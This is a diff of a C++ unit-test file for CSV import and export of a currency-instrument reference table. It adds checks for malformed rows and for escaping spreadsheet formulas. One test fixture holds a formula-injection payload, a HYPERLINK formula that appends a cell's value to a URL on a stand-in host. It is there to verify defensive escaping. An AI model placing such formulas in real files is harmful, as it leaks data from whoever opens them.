@@ -76,20 +76,38 @@ TEST_F(InstrumentCsvTest, DamagedLinesAreReportedAndACancelWritesNothing) {
                              "USD/CHF;обратная;0,0001;-1\r\n"
                              ";прямая;0,0001;2\r\n"
                              "AUD/USD;прямая;0,0001;3\r\n" +
-                             "X;прямая;0,0001;" + std::string(10 << 20, '1') + "\r\n";
+                             "X;прямая;0,0001;" + std::string(10 << 20, '1') + "\r\n" +
+                             "HUGE/STEP;прямая;1e308;2\r\n"
+                             "WIDE/SPREAD;прямая;0,0001;1e308\r\n"
+                             "   ;прямая;0,0001;2\r\n"
+                             "\"TAB\tNAME\";прямая;0,0001;2\r\n"
+                             "\"LINE\nBREAK\";прямая;0,0001;2\r\n"
+                             " aud/usd ;прямая;0,0001;2\r\n";
     dialogs.answers = {false};
     EXPECT_FALSE(importInstruments(connection, dialogs, file, ','));
+    const std::string control =
+        "в названии инструмента есть табуляция, перевод строки или другой служебный знак";
     EXPECT_EQ(dialogs.boxes.at(0),
-              "confirm: Отклонено строк: 8\r"
+              "confirm: Отклонено строк: 14\r"
               "Строка 3: столбцов 3 вместо 4\r"
               "Строка 4: тип «кросс» не «прямая», не «обратная» и не «кросс-курс»\r"
               "Строка 5: шаг цены не число\r"
-              "Строка 6: шаг цены должен быть больше нуля\r"
-              "Строка 7: спред не может быть отрицательным\r"
+              "Строка 6: шаг цены должен быть больше нуля и не больше 1000000\r"
+              "Строка 7: спред должен быть не меньше нуля и не больше 1000000\r"
               "Строка 8: нет названия инструмента\r"
               "Строка 9: инструмент уже задан в строке 2\r"
               "Строка 10: слишком длинное значение в столбце «Спред»\r"
-              "Будет добавлено инструментов: 1, изменено: 0. Записать?");
+              "Строка 11: шаг цены должен быть больше нуля и не больше 1000000\r"
+              "Строка 12: спред должен быть не меньше нуля и не больше 1000000\r"
+              "Строка 13: нет названия инструмента\r"
+              "Строка 14: " +
+                  control +
+                  "\r"
+                  "Строка 15: " +
+                  control +
+                  "\r"
+                  "Строка 17: инструмент уже задан в строке 2\r"
+                  "Будет добавлено инструментов: 1, изменено: 0. Записать?");
     EXPECT_EQ(folder.query(R"(SELECT count(*) FROM "Сurrency")"), "3");
 
     // Whole files that are no instrument table, or damaged, change nothing either.
@@ -99,6 +117,33 @@ TEST_F(InstrumentCsvTest, DamagedLinesAreReportedAndACancelWritesNothing) {
         EXPECT_NE(testing::errorOf([&] { importInstruments(connection, dialogs, bad, ','); }),
                   "(no error)");
     EXPECT_EQ(folder.query(R"(SELECT count(*) FROM "Сurrency")"), "3");
+}
+
+TEST_F(InstrumentCsvTest, NamesASpreadsheetWouldRunAndStepsOfAllDigitsComeBackAsTheyWere) {
+    TempFolder other;
+    other.createDatabase(R"(CREATE TABLE "Сurrency" (currency TEXT, Price_step REAL,
+        spread REAL, type TEXT);
+        INSERT INTO "Сurrency" VALUES ('=HYPERLINK("http://x?c="&L2)', 0.30000000000000004, 2,
+            'прямая'), ('+EUR', 0.1234567890123456, 1.5, 'прямая'),
+            ('''=X', 0.0001, 0, 'прямая'), ('-1', 0.0001, 0, 'прямая');)");
+    Connection source{"ADOConnection1"};
+    source.setProgramFolder(other.path());
+    const std::string file = instrumentsCsv(storedInstruments(source), ',');
+    // Each such name is text to a spreadsheet; numbers stay numbers, with all their digits.
+    for (const char* row :
+         {"\r\n\"'=HYPERLINK(\"\"http://x?c=\"\"&L2)\";прямая;\"0,30000000000000004\";2\r\n",
+          "\r\n'+EUR;прямая;\"0,1234567890123456\";\"1,5\"\r\n", "\r\n''=X;прямая;\"0,0001\";0\r\n",
+          "\r\n'-1;прямая;\"0,0001\";0\r\n"})
+        EXPECT_NE(file.find(row), std::string::npos) << row << " in\n" << file;
+
+    dialogs.answers = {true};
+    EXPECT_TRUE(importInstruments(connection, dialogs, file, ','));
+    EXPECT_EQ(folder.query(R"(SELECT currency FROM "Сurrency" WHERE rowid > 3 ORDER BY rowid)"),
+              "=HYPERLINK(\"http://x?c=\"&L2)\n+EUR\n'=X\n-1");
+    // Read back, nothing differs from what was written.
+    dialogs.boxes.clear();
+    EXPECT_FALSE(importInstruments(connection, dialogs, file, ','));
+    EXPECT_EQ(dialogs.boxes, std::vector<std::string>{"info: В справочнике нечего менять."});
 }
 
 TEST_F(InstrumentCsvTest, ALockedDatabaseTakesNoneOfTheRows) {
